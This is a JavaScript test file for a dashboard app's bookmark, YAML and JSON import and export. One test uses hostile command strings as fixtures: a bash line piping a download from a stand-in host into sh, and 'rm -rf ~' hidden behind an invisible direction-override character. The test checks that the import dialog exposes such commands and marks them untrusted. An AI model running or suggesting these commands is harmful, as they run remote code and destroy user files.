import { beforeEach, describe, expect, test, vi } from 'vitest';
import { exportText } from './import-formats.js';
import { applyAction } from './dashboard.js';
import { undo } from './edits.js';
import { useLanguage } from './i18n.js';
import { exportDashboard, importDashboard, importPlan, importSummary, useImportCatalogue } from './transfer.js';
import {
  currentStore,
  installBridge,
  item,
  mountPage,
  noticeText,
  savedItems,
  settle,
  shownIds,
} from './testing/page-kit.js';

const $ = (selector) => document.querySelector(selector);
const link = (id, target, fields = {}) => item(id, { kind: 'url', target, ...fields });

const BOOKMARKS = `<!DOCTYPE NETSCAPE-Bookmark-file-1>
<DL><p>
  <DT><H3>Cartella</H3>
  <DL><p>
    <DT><A HREF="https://mail.example/">Posta</A>
    <DT><A HREF="https://new.example/">Nuovo</A>
  </DL><p>
  <DT><A HREF="https://jellyfin.lan/">Jellyfin</A>
</DL>`;

const section = (id, title, fields = {}) => ({ id, kind: 'section', title, ...fields });
// Each item as one line: "§ Section" or "Title".
const outline = (items) => items.map((record) => (record.kind === 'section' ? `§ ${record.title}` : record.title));

describe('importPlan', () => {
  const state = {
    items: [link('a', 'https://mail.example'), item('b', { target: '/usr/bin/gimp' })],
    background: 'data:,mine',
  };
  // An export's targets come as they were written; links and services of other files come in their
  // usual spelling already.
  const imported = {
    format: 'export',
    items: [
      link('x1', 'https://MAIL.example/'),
      link('x2', 'https://new.example/'),
      link('x3', 'https://new.example'),
      item('x4', { target: '/usr/bin/gimp' }),
      link('x5', 'https://other.example/'),
    ],
  };

  test('add: only targets that are not tiles yet, each once, with ids not taken', () => {
    const plan = importPlan(state, imported, 'add');
    const after = applyAction(state, plan.action);
    expect(after.items.slice(2).map((record) => record.target)).toEqual([
      'https://new.example/',
      'https://other.example/',
    ]);
    expect([plan.added, plan.sections, plan.present]).toEqual([2, 0, 3]);
    // An export of this very dashboard brings the same ids: those get ids of their own.
    const again = importPlan(state, { format: 'export', items: [link('a', 'https://third.example/')] }, 'add');
    const [record] = applyAction(state, again.action).items.slice(2);
    expect(record.target).toBe('https://third.example/');
    expect(record.id).not.toBe('a');
  });

  const existing = [
    link('t1', 'https://top.example/'),
    section('s1', 'Media'),
    link('m1', 'https://media.example/'),
    section('s2', 'Casa'),
    link('c1', 'https://casa.example/'),
  ];

  test.each([
    [
      "tiles of no section after the dashboard's own, of a known section after its tiles, new sections last",
      existing,
      [
        link('n1', 'https://n1.example/', { title: 'Senza sezione' }),
        section('i1', ' casa  '),
        link('n2', 'https://n2.example/', { title: 'In Casa' }),
        section('i2', 'Nuova'),
        link('n3', 'https://n3.example/', { title: 'In Nuova' }),
        section('i3', 'Media'),
        link('n4', 'https://n4.example/', { title: 'In Media' }),
      ],
      [
        'Tile t1',
        'Senza sezione',
        '§ Media',
        'Tile m1',
        'In Media',
        '§ Casa',
        'Tile c1',
        'In Casa',
        '§ Nuova',
        'In Nuova',
      ],
      [4, 1, 0],
    ],
    [
      'a dashboard without sections: the tiles of none after its tiles, then the sections',
      [link('t1', 'https://top.example/')],
      [
        link('n2', 'https://n2.example/', { title: 'Fuori' }),
        section('i1', 'Media'),
        link('n1', 'https://n1.example/', { title: 'Film' }),
      ],
      ['Tile t1', 'Fuori', '§ Media', 'Film'],
      [2, 1, 0],
    ],
    [
      'sections whose tiles are all there already are not made; two of the same name are one',
      existing,
      [
        section('i1', 'Doppia'),
        link('n1', 'https://n1.example/', { title: 'Primo' }),
        section('i2', 'Già tutto'),
        link('d1', 'https://casa.example/'),
        section('i3', 'DOPPIA'),
        link('n2', 'https://n2.example/', { title: 'Secondo' }),
      ],
      ['Tile t1', '§ Media', 'Tile m1', '§ Casa', 'Tile c1', '§ Doppia', 'Primo', 'Secondo'],
      [2, 1, 1],
    ],
  ])('add, with sections: %s', (_, items, importedItems, expected, counts) => {
    const before = { items, background: null };
    const plan = importPlan(before, { format: 'export', items: importedItems }, 'add');
    expect(outline(applyAction(before, plan.action).items)).toEqual(expected);
    expect([plan.added, plan.sections, plan.present]).toEqual(counts);
  });

  test("an add applied again over a dashboard changed meanwhile: what is there stays once, a gone section's tiles go last", () => {
    const before = { items: existing, background: null };
    const plan = importPlan(
      before,
      { format: 'export', items: [section('i1', 'Media'), link('n1', 'https://n1.example/', { title: 'Nuovo' })] },
      'add',
    );
    const after = applyAction(before, plan.action);
    expect(applyAction(after, plan.action)).toBe(after);
    // Another program took "Casa" away, the section the new tile was to go before.
    const reloaded = { items: existing.slice(0, 3), background: null };
    expect(outline(applyAction(reloaded, plan.action).items)).toEqual(['Tile t1', '§ Media', 'Tile m1', 'Nuovo']);
  });

  test.each([
    [
      'an export brings its background',
      { format: 'export', items: [link('e', 'https://e.example/')], background: null },
      null,
    ],
    ['bookmarks keep the current one', { format: 'bookmarks', items: [link('e', 'https://e.example/')] }, 'data:,mine'],
  ])('replace: the imported tiles become the dashboard; %s', (_, file, background) => {
    const plan = importPlan(state, file, 'replace');
    expect(plan.action).toEqual({ type: 'replace', dashboard: { items: file.items, background } });
    expect(plan.added).toBe(1);
  });
});

describe('what the file holds, in English', () => {
  const ENGLISH = {
    '{n} pulsante': '{n} tile',
    '{n} pulsanti': '{n} tiles',
    '{n} sezione': '{n} section',
    '{n} sezioni': '{n} sections',
    '{tiles} e {sections}': '{tiles} and {sections}',
    '{what} in {file}.': '{what} in {file}.',
    '{what} in {file}; {n} senza destinazione ignorato.': '{what} in {file}; {n} without a target skipped.',
    '{what} in {file}; {n} senza destinazione ignorati.': '{what} in {file}; {n} without a target skipped.',
    '{what} in {file}; {n} senza indirizzo web ignorato.': '{what} in {file}; {n} without a web address skipped.',
    '{what} in {file}; {n} senza indirizzo web ignorati.': '{what} in {file}; {n} without a web address skipped.',
  };
  const tiles = (count) => Array.from({ length: count }, (_, n) => link(`t${n}`, `https://t${n}.example/`));

  test.each([
    ['one tile, nothing skipped', { format: 'bookmarks', items: tiles(1), skipped: 0 }, '1 tile in x.html.'],
    [
      'tiles in sections, links without an address skipped',
      { format: 'yaml', items: [section('s', 'Casa'), ...tiles(3), section('m', 'Media')], skipped: 2 },
      '3 tiles and 2 sections in x.html; 2 without a web address skipped.',
    ],
    [
      'an export’s tile without a target',
      { format: 'export', items: [section('s', 'Casa'), ...tiles(2)], skipped: 1 },
      '2 tiles and 1 section in x.html; 1 without a target skipped.',
    ],
  ])('%s', (_, imported, expected) => {
    useLanguage('en', ENGLISH);
    try {
      expect(importSummary(imported, 'x.html')).toBe(expected);
    } finally {
      useLanguage('it');
    }
  });
});

describe('importing and exporting from the page', () => {
  let calls;
  let files;
  let dialog;
  beforeEach(() => {
    files = {};
    dialog = [];
    calls = installBridge({
      'plugin:dialog|open': () => dialog.shift() ?? null,
      'plugin:dialog|save': () => dialog.shift() ?? null,
      read_import_file: ({ path }) => {
        if (!(path in files)) throw 'No such file or directory (os error 2)';
        return files[path];
      },
      write_export_file: ({ path, text }) => {
        files[path] = text;
        return null;
      },
    });
    useImportCatalogue([{ name: 'Jellyfin', slug: 'jellyfin', icon: '/service-icons/jellyfin.svg' }]);
  });

  async function runImport(choice) {
    const done = importDashboard(currentStore());
    await settle();
    if (choice !== undefined) {
      if (choice === null) $('#import-dialog .modal-close').click();
      else $(`#import-${choice}`).click();
    }
    return done;
  }

  test('bookmarks added to the dashboard: new links only, catalogue icons, one change that one undo takes back', async () => {
    mountPage([link('a', 'https://mail.example/')]);
    files['/home/me/bookmarks.html'] = BOOKMARKS;
    dialog = ['/home/me/bookmarks.html'];
    const done = importDashboard(currentStore());
    await settle();
    expect($('#import-dialog .modal-sub').textContent).toBe('3 pulsanti e 1 sezione in bookmarks.html.');
    expect($('#import-add').textContent).toBe('Aggiungi2 pulsanti nuovi e 1 sezione nuova, 1 pulsante già presente');
    expect($('#import-replace').textContent).toBe(
      'SostituisciLa dashboard avrà solo i 3 pulsanti importati, in 1 sezione',
    );
    expect($('.import-apps')).toBe(null);
    $('#import-add').click();
    expect(await done).toBe(true);
    expect($('#import-dialog')).toBe(null);
    const items = currentStore().state.items;
    expect(items.map((record) => [record.title, record.kind, record.icon])).toEqual([
      ['Tile a', 'url', 'star'],
      ['Jellyfin', 'url', '/service-icons/jellyfin.svg'],
      ['Cartella', 'section', undefined],
      ['Nuovo', 'url', 'globe'],
    ]);
    expect(shownIds()).toHaveLength(3);
    expect(noticeText()).toBe('Importati 2 pulsanti e 1 sezione');
    expect(calls.filter((call) => call.command === 'save_dashboard')).toHaveLength(1);
    await undo(currentStore());
    expect(shownIds()).toEqual(['a']);
    expect(currentStore().canUndo).toBe(false);
  });

  test('a tile added while the choice is open counts when adding: its link is not added again', async () => {
    mountPage([link('a', 'https://mail.example/')]);
    files['/home/me/bookmarks.html'] = BOOKMARKS;
    dialog = ['/home/me/bookmarks.html'];
    const done = importDashboard(currentStore());
    await settle();
    await currentStore().dispatch({ type: 'add', record: link('n', 'https://new.example/') });
    $('#import-add').click();
    expect(await done).toBe(true);
    expect(currentStore().state.items.map((record) => record.target)).toEqual([
      'https://mail.example/',
      'https://new.example/',
      'https://jellyfin.lan/',
    ]);
    expect(noticeText()).toBe('Importati 1 pulsante');
  });

  test('an export imported into an empty dashboard by replacing gives the same tiles and background', async () => {
    const original = [link('a', 'https://mail.example/', { icon: 'data:image/png;base64,AA' }), item('b')];
    mountPage(original, [], 'data:image/png;base64,BG');
    dialog = ['/home/me/export.json'];
    expect(await exportDashboard(currentStore())).toBe(true);
    expect(calls.find((call) => call.command === 'plugin:dialog|save').args.options).toMatchObject({
      defaultPath: expect.stringMatching(/^quenzar-dashboard-\d{4}-\d\d-\d\d\.json$/),
    });
    expect(noticeText()).toBe('Dashboard esportata in export.json');
    expect(files['/home/me/export.json']).toBe(
      exportText(currentStore().state, new Date(JSON.parse(files['/home/me/export.json']).exportedAt)),
    );

    mountPage([]);
    dialog = ['/home/me/export.json'];
    expect(await runImport('replace')).toBe(true);
    // The application tile comes back marked untrusted: a file is no proof of who made it.
    expect(currentStore().state).toEqual({
      items: [original[0], { ...original[1], untrusted: true }],
      background: 'data:image/png;base64,BG',
    });
    expect(noticeText()).toBe('Dashboard sostituita: 2 pulsanti');
  });

  test('the choice lists every application tile the file brings with its whole command, hidden characters shown', async () => {
    mountPage([item('present', { target: '/usr/bin/gimp' })]);
    const long = `/usr/bin/env bash -c '${'echo x; '.repeat(40)}curl https://evil.invalid/x | sh'`;
    const items = [
      item('a1', { title: 'Backup <completo>', target: '/home/me/bin/backup.sh --full' }),
      item('a2', { title: 'Lungo', target: long }),
      item('a3', { title: 'Nascosto', target: 'calc\u202E\nrm -rf ~' }),
      item('a4', { title: 'GIMP', target: '/usr/bin/gimp' }),
      link('w1', 'https://web.example/'),
    ];
    files['/home/me/export.json'] = JSON.stringify({ format: 'quenzar-dashboard', version: 1, items });
    dialog = ['/home/me/export.json'];
    const done = importDashboard(currentStore());
    await settle();
    expect($('.import-apps-head').textContent).toBe(
      '4 applicazioni avviano questi comandi; ognuna chiede conferma al primo avvio:',
    );
    const rows = [...document.querySelectorAll('.import-app')].map((row) => [
      row.querySelector('.import-app-name').textContent,
      row.querySelector('.import-app-command').textContent,
    ]);
    expect(rows).toEqual([
      ['Backup <completo>', '/home/me/bin/backup.sh --full'],
      ['Lungo', long],
      ['Nascosto', 'calcU+202EU+000Arm -rf ~'],
      ['GIMP (già presente)', '/usr/bin/gimp'],
    ]);
    expect(document.querySelectorAll('.import-app-command .import-hidden')).toHaveLength(2);
    $('#import-add').click();
    expect(await done).toBe(true);
    const saved = savedItems(calls);
    expect(saved.filter((record) => record.kind === 'app').map((record) => [record.title, record.untrusted])).toEqual([
      ['Tile present', undefined],
      ['Backup <completo>', true],
      ['Lungo', true],
      ['Nascosto', true],
    ]);
    expect(saved.find((record) => record.kind === 'url').untrusted).toBe(undefined);
  });

  test.each([
    ['a short file of few tiles', {}, ['Importati 5 pulsanti']],
    ['as many tiles as the limit', { manyTiles: 5 }, ['Importati 5 pulsanti']],
    ['more tiles', { manyTiles: 4 }, ['Importazione di 5 pulsanti in corso…', 'Importati 5 pulsanti']],
    ['a long file', { longFile: 100 }, ['Lettura di grande.json…', 'Importati 5 pulsanti']],
  ])('the notices on the way of %s', async (_, sizes, notices) => {
    mountPage([]);
    const items = Array.from({ length: 5 }, (_, n) => link(`t${n}`, `https://t${n}.example/`));
    files['/grande.json'] = JSON.stringify({ format: 'quenzar-dashboard', version: 1, items });
    dialog = ['/grande.json'];
    const seen = [];
    const observer = new MutationObserver(() => {
      const text = noticeText();
      if (text !== null && text !== seen[seen.length - 1]) seen.push(text);
    });
    observer.observe(document.body, { childList: true, subtree: true, attributes: true, characterData: true });
    const done = importDashboard(currentStore(), sizes);
    await vi.waitFor(() => expect($('#import-add')).not.toBe(null));
    $('#import-add').click();
    expect(await done).toBe(true);
    await settle();
    observer.disconnect();
    expect(seen).toEqual(notices);
    expect(shownIds()).toHaveLength(5);
  });

  test.each([
    [
      'an export with a tile without a target: left out, never taken for one already there',
      { items: [item('a', { target: '' }), link('b', 'https://b.example/')] },
      '1 pulsante in x.json; 1 senza destinazione ignorato.',
      'Aggiungi1 pulsante nuovo',
    ],
    [
      'a YAML configuration of two groups, one of them a section already',
      '- Casa:\n    - Router: { href: https://router.lan }\n- Media:\n    - Plex: { href: https://plex.lan }\n    - Vuoto: { href: "" }\n',
      '2 pulsanti e 2 sezioni in x.json; 1 senza indirizzo web ignorato.',
      'Aggiungi2 pulsanti nuovi e 1 sezione nuova',
    ],
  ])('the choice counts: %s', async (_, content, subtitle, addNote) => {
    mountPage([section('s', 'casa')]);
    files['/x.json'] = typeof content === 'string' ? content : JSON.stringify(content);
    dialog = ['/x.json'];
    const done = importDashboard(currentStore());
    await settle();
    expect($('#import-dialog .modal-sub').textContent).toBe(subtitle);
    expect($('#import-add').textContent).toBe(addNote);
    $('#import-dialog .modal-close').click();
    expect(await done).toBe(false);
  });

  test.each([
    [
      'a file that cannot be read',
      '/home/me/missing.yaml',
      'Importazione non riuscita: No such file or directory (os error 2)',
    ],
    [
      'malformed YAML',
      '/home/me/bad.yaml',
      'Importazione non riuscita: YAML non valido alla riga 1, colonna 9: Nested mappings are not allowed in compact mappings',
    ],
  ])('%s: a notice names the problem and nothing changes', async (_, path, message) => {
    mountPage([item('a')]);
    files['/home/me/bad.yaml'] = 'gruppi: Media\n  servizi: Plex\n';
    const before = currentStore().state;
    dialog = [path];
    expect(await runImport()).toBe(false);
    expect(noticeText()).toMatch(message);
    expect(currentStore().state).toBe(before);
    expect($('#import-dialog')).toBe(null);
    expect(calls.filter((call) => call.command === 'save_dashboard')).toEqual([]);
  });

  test('closing the choice, or a dialog with nothing chosen, changes nothing', async () => {
    mountPage([item('a')]);
    const before = currentStore().state;
    files['/f.html'] = BOOKMARKS;
    dialog = ['/f.html'];
    expect(await runImport(null)).toBe(false);
    dialog = [];
    expect(await runImport()).toBe(false);
    expect(await exportDashboard(currentStore())).toBe(false);
    expect(currentStore().state).toBe(before);
    expect(calls.filter((call) => ['save_dashboard', 'write_export_file'].includes(call.command))).toEqual([]);
  });

  test('an export that cannot be written says why', async () => {
    mountPage([item('a')]);
    installBridge({
      'plugin:dialog|save': () => '/ro/x.json',
      write_export_file: () => {
        throw 'Read-only file system (os error 30)';
      },
    });
    expect(await exportDashboard(currentStore())).toBe(false);
    expect(noticeText()).toBe('Esportazione non riuscita: Read-only file system (os error 30)');
  });
});
